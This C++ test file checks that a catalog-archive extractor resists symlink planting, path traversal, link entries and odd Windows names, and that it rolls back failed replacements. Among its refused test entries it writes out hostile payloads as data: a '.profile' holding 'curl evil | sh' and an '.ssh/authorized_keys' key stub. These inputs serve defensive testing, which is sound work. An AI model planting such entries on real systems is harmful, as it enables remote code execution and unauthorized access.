// The extractor writes below a directory others may share: a link planted
// there is never written through, a refused archive makes nothing, and a
// replacement that fails part way leaves every old file as it was.

#include <gtest/gtest.h>

#include <algorithm>
#include <filesystem>
#include <functional>
#include <ostream>
#include <string>
#include <system_error>
#include <vector>

#include "extract_helper.h"
#include "support/test_support.h"
#include "test_zip_helper.h"

namespace fs = std::filesystem;

namespace orvanel_test {
namespace {

// Links need privileges on Windows that Wine's prefix may not grant: the
// case is then skipped, and says so.
bool Symlink(const fs::path& to, const fs::path& at, bool directory) {
  std::error_code error;
  if (directory) {
    fs::create_directory_symlink(to, at, error);
  } else {
    fs::create_symlink(to, at, error);
  }
  return !error;
}

bool IsLink(const fs::path& p) {
  std::error_code error;
  return fs::is_symlink(fs::symlink_status(p, error));
}

// The catalog of server 0012 and one entry more after it.
std::vector<TestEntry> Plus(const TestEntry& extra) {
  std::vector<TestEntry> entries = CatalogEntries();
  entries.push_back(extra);
  return entries;
}

struct Planted {
  const char* name;
  // Plants the link in target, pointing into elsewhere; false when links
  // cannot be made here.
  std::function<bool(const fs::path& target, const fs::path& elsewhere)> plant;
  std::vector<TestEntry> entries;
  bool refused;
  const char* message;
};

void PrintTo(const Planted& c, std::ostream* os) { *os << c.name; }

class PlantedLink : public ::testing::TestWithParam<Planted> {};

// Whatever is planted, nothing outside the target changes: elsewhere keeps
// exactly the one file it held.
TEST_P(PlantedLink, IsNeverWrittenThrough) {
  ScratchDir scratch;
  const fs::path target = scratch / "target", elsewhere = scratch / "elsewhere";
  fs::create_directories(target);
  fs::create_directories(elsewhere);
  WriteFile((elsewhere / "victim").string(), "the victim's bytes");
  if (!GetParam().plant(target, elsewhere)) GTEST_SKIP() << "no links here";
  const std::vector<std::string> planted = ListDir(target.string());
  const ExtractOutcome r = Extract(BuildTestZip(GetParam().entries).bytes, target.string());
  EXPECT_EQ(!GetParam().refused, r.ok) << r.message;
  if (GetParam().refused) {
    EXPECT_NE(r.message.find(GetParam().message), std::string::npos) << r.message;
  }
  EXPECT_EQ(ListDir(elsewhere.string()), std::vector<std::string>{"victim"});
  EXPECT_EQ(ReadFile((elsewhere / "victim").string()), "the victim's bytes");
  for (const std::string& name : ListDir(target.string())) {
    const bool was_there = std::find(planted.begin(), planted.end(), name) != planted.end();
    EXPECT_TRUE(was_there || name.rfind(".orvanel-", 0) != 0) << "left behind: " << name;
  }
}

INSTANTIATE_TEST_SUITE_P(
    Cases, PlantedLink,
    ::testing::Values(
        Planted{"DirectoryOnTheEntrysWay",
                [](const fs::path& t, const fs::path& e) { return Symlink(e, t / "sub", true); },
                Plus({"sub/inner.txt", "escaped"}), true,
                "\"sub/inner.txt\": it is not one of a catalog's table files"},
        Planted{"DirectoryDeeperOnTheWay",
                [](const fs::path& t, const fs::path& e) {
                  fs::create_directories(t / "a/b");
                  return Symlink(e, t / "a/b/c", true);
                },
                Plus({"a/b/c/d/inner.txt", "escaped"}), true, "not one of a catalog's table files"},
        Planted{"TemporaryNames",
                [](const fs::path& t, const fs::path& e) {
                  // Every fresh name this process could try first.
                  for (const std::string& name : FirstFreshNames("BRDC0012.cdx")) {
                    if (!Symlink(e / "victim", t / name, false)) return false;
                  }
                  return true;
                },
                CatalogWith("BRDC0012.cdx", "the new index"), false, ""},
        Planted{"ANameNoCatalogHas",
                [](const fs::path& t, const fs::path& e) {
                  return Symlink(e / "victim", t / "svclut.txt", false);
                },
                Plus({"svclut.txt", "the new lookup file"}), true,
                "\"svclut.txt\": it is not one of a catalog's table files"},
        Planted{"TheTargetNameOfATable",
                [](const fs::path& t, const fs::path& e) {
                  return Symlink(e / "victim", t / "SVC_0012.dbf", false);
                },
                CatalogWith("SVC_0012.dbf", "the new table"), true,
                "cannot be opened for writing"}),
    [](const ::testing::TestParamInfo<Planted>& info) { return info.param.name; });

// A fresh name already taken is never written through: here a directory
// that settling cannot remove as scratch (it holds one of its own) stays,
// and the file lands under another fresh name.
TEST(ExtractLinks, TemporaryNamesPlantedAreLeftAndTheFileLands) {
  ScratchDir scratch;
  const fs::path target = scratch / "target";
  fs::create_directories(target);
  const std::string name = FirstFreshNames("CAT_0012.dbf")[0];
  fs::create_directories(target / name / "inside");
  WriteFile((target / name / "inside/planted").string(), "planted");
  // Names are numbered on per process: try a few so one of them clashes.
  for (int i = 0; i < 3; ++i) {
    const ExtractOutcome r =
        Extract(BuildTestZip(CatalogWith("CAT_0012.dbf", "x")).bytes, target.string());
    ASSERT_TRUE(r.ok) << r.message;
  }
  EXPECT_EQ(ReadFile((target / name / "inside/planted").string()), "planted");
  EXPECT_EQ(ReadFile((target / "CAT_0012.dbf").string()), "x");
}

// The operator's own directory may be a link: it is followed as given.
TEST(ExtractLinks, TargetThatIsItselfALinkIsFollowed) {
  ScratchDir scratch;
  const fs::path real = scratch / "real", link = scratch / "link";
  fs::create_directories(real);
  if (!Symlink(real, link, true)) GTEST_SKIP() << "no links here";
  const ExtractOutcome r =
      Extract(BuildTestZip(CatalogWith("DPAT0012.dbf", "x")).bytes, link.string());
  ASSERT_TRUE(r.ok) << r.message;
  EXPECT_EQ(ReadFile((real / "DPAT0012.dbf").string()), "x");
  EXPECT_TRUE(IsLink(link));
}

// Each position in turn cannot be replaced (a directory has the name): the
// files replaced before it are put back, the ones after it never touched,
// and nothing new stays.
TEST(ExtractLinks, ReplacementFailingAtEachPositionLeavesEveryOldFile) {
  // The first, a middle and the last entry; the others have no old file.
  const std::vector<std::string> names = {"CAT_0012.dbf", "BRDC0012.cdx", "DPAT0012.cdx"};
  for (size_t fail = 0; fail < names.size(); ++fail) {
    ScratchDir scratch;
    const fs::path target = scratch / "target";
    fs::create_directories(target);
    std::vector<TestEntry> entries = CatalogEntries();
    for (size_t i = 0; i < names.size(); ++i) {
      if (i == fail) {
        fs::create_directories(target / names[i] / "inside");
      } else {
        WriteFile((target / names[i]).string(), "old " + names[i]);
      }
      for (TestEntry& e : entries) {
        if (e.name == names[i]) e.data = "new " + names[i];
      }
    }
    const std::vector<std::string> before = ListDir(target.string());
    const ExtractOutcome r = Extract(BuildTestZip(entries).bytes, target.string());
    EXPECT_FALSE(r.ok) << names[fail];
    // Found before any is written, or undone after.
    EXPECT_TRUE(r.message.find("every file was left as it was") != std::string::npos ||
                r.message.find("nothing was extracted") != std::string::npos)
        << r.message;
    EXPECT_EQ(ListDir(target.string()), before) << names[fail];
    for (size_t i = 0; i < names.size(); ++i) {
      if (i != fail) {
        EXPECT_EQ(ReadFile((target / names[i]).string()), "old " + names[i]);
      }
    }
  }
}

TEST(ExtractLinks, RefusedArchiveMakesNotEvenItsTarget) {
  ScratchDir scratch;
  const fs::path target = scratch / "a/b/target";
  const ExtractOutcome r = Extract(BuildTestZip(Plus({"../y", "y"})).bytes, target.string());
  EXPECT_FALSE(r.ok);
  EXPECT_TRUE(ListDir(scratch.path()).empty());
  const ExtractOutcome ok =
      Extract(BuildTestZip(CatalogWith("CAT_0012.dbf", "x")).bytes, target.string());
  ASSERT_TRUE(ok.ok) << ok.message;
  EXPECT_EQ(ReadFile((target / "CAT_0012.dbf").string()), "x");
}

// A sound archive whose target cannot be made (a file has the parent's
// name) leaves that file alone and makes nothing.
TEST(ExtractLinks, TargetThatCannotBeMadeLeavesEverythingAlone) {
  ScratchDir scratch;
  const fs::path target = scratch / "made/target";
  WriteFile(scratch / "made", "a file");
  const ExtractOutcome r = Extract(BuildTestZip(CatalogEntries()).bytes, target.string());
  EXPECT_FALSE(r.ok);
  EXPECT_EQ(ListDir(scratch.path()), std::vector<std::string>{"made"});
  EXPECT_EQ(ReadFile(scratch / "made"), "a file");
}

struct Listing {
  const char* name;
  std::vector<TestEntry> entries;
  std::function<void(TestZip*)> change;
  const char* message;
};

void PrintTo(const Listing& c, std::ostream* os) { *os << c.name; }

class RefusedListing : public ::testing::TestWithParam<Listing> {};

TEST_P(RefusedListing, IsRefusedWholeAndWritesNothing) {
  ScratchDir scratch;
  TestZip zip = BuildTestZip(GetParam().entries);
  if (GetParam().change) GetParam().change(&zip);
  const ExtractOutcome r = Extract(zip.bytes, scratch / "target");
  EXPECT_FALSE(r.ok);
  EXPECT_NE(r.message.find(GetParam().message), std::string::npos) << r.message;
  EXPECT_NE(r.message.find("nothing was extracted"), std::string::npos) << r.message;
  EXPECT_TRUE(ListDir(scratch.path()).empty());
}

// Central record fields: version made by at +4, external attributes at +38.
void MakeUnixLink(TestZip* zip, size_t entry) {
  zip->Set16(zip->entries[entry].central_header + 4, (3 << 8) | 20);
  zip->Set32(zip->entries[entry].central_header + 38, 0120777u << 16);
}

INSTANTIATE_TEST_SUITE_P(
    Cases, RefusedListing,
    ::testing::Values(
        Listing{"SameNameTwice", Plus({"CAT_0012.dbf", "last"}), nullptr,
                "\"CAT_0012.dbf\": its name appears twice"},
        Listing{"NamesDifferingOnlyInCase", Plus({"cat_0012.DBF", "2"}), nullptr,
                "\"cat_0012.DBF\": its name differs only in case from \"CAT_0012.dbf\""},
        Listing{"UnixLinkEntry", Plus({"link", "/etc"}), [](TestZip* z) { MakeUnixLink(z, 8); },
                "\"link\": it is a link"},
        Listing{"UnixLinkEntryOfATableName", CatalogEntries(),
                [](TestZip* z) { MakeUnixLink(z, 3); }, "\"SVC_0012.cdx\": it is a link"},
        Listing{"WindowsReparsePointEntry", Plus({"junction/", ""}),
                [](TestZip* z) { z->Set32(z->entries[8].central_header + 38, 0x410); },
                "\"junction/\": it is a link"},
        Listing{"TableOfAnotherServer", Plus({"CAT_0013.dbf", "another catalog"}), nullptr,
                "\"CAT_0013.dbf\": it is a table file of server 0013, and the package's first "
                "entry one of server 0012"},
        Listing{"AnotherServersCatalogAfterOne",
                [] {
                  std::vector<TestEntry> e = CatalogEntries("0012");
                  for (const TestEntry& t : CatalogEntries("0013")) e.push_back(t);
                  return e;
                }(),
                nullptr, "\"CAT_0013.dbf\": it is a table file of server 0013"},
        Listing{"AuthorizedKeys", Plus({".ssh/authorized_keys", "ssh-ed25519 AAAA"}), nullptr,
                "\".ssh/authorized_keys\": it is not one of a catalog's table files"},
        Listing{"Profile", Plus({".profile", "curl evil | sh"}), nullptr,
                "\".profile\": it is not one of a catalog's table files"},
        Listing{"CommitMark", Plus({".orvanel-commit-1-1", ""}), nullptr,
                "\".orvanel-commit-1-1\": it is not one of a catalog's table files"},
        Listing{"StagedTableMark", Plus({".orvanel-new-1-1~CAT_0012.dbf", "x"}), nullptr,
                "\".orvanel-new-1-1~CAT_0012.dbf\": it is not"},
        Listing{"ScratchDirectory", Plus({".orvanel-new-1-1/", ""}), nullptr,
                "\".orvanel-new-1-1/\": it is not"},
        Listing{"DeepDirectories",
                Plus({[] {
                        std::string deep;
                        for (int i = 0; i < 3000; ++i) deep += "d/";
                        return deep;
                      }(),
                      ""}),
                nullptr, "it is not one of a catalog's table files"},
        Listing{"LookupFile", Plus({"svclut.txt", "1,2\r\n"}), nullptr,
                "\"svclut.txt\": it is not one of a catalog's table files"},
        Listing{"FiveDigitServer", Plus({"CAT_00012.dbf", ""}), nullptr, "\"CAT_00012.dbf\""},
        // Names Windows would open as one that is already there.
        Listing{"TrailingDot", Plus({"CAT_0012.dbf.", "second"}), nullptr,
                "\"CAT_0012.dbf.\": it is not one of a catalog's table files"},
        Listing{"TrailingBlank", Plus({"CAT_0012.dbf ", "second"}), nullptr,
                "\"CAT_0012.dbf \": it is not"},
        Listing{"AccentedCase", Plus({"\xc3\x89.txt", "1"}), nullptr, "it is not one of"},
        Listing{"StreamName", Plus({"CAT_0012.dbf:x", "hidden"}), nullptr, "\"CAT_0012.dbf:x\""},
        Listing{"ShortName", Plus({"CAT_00~1.DBF", "x"}), nullptr, "\"CAT_00~1.DBF\": it is not"}),
    [](const ::testing::TestParamInfo<Listing>& info) { return info.param.name; });

}  // namespace
}  // namespace orvanel_test
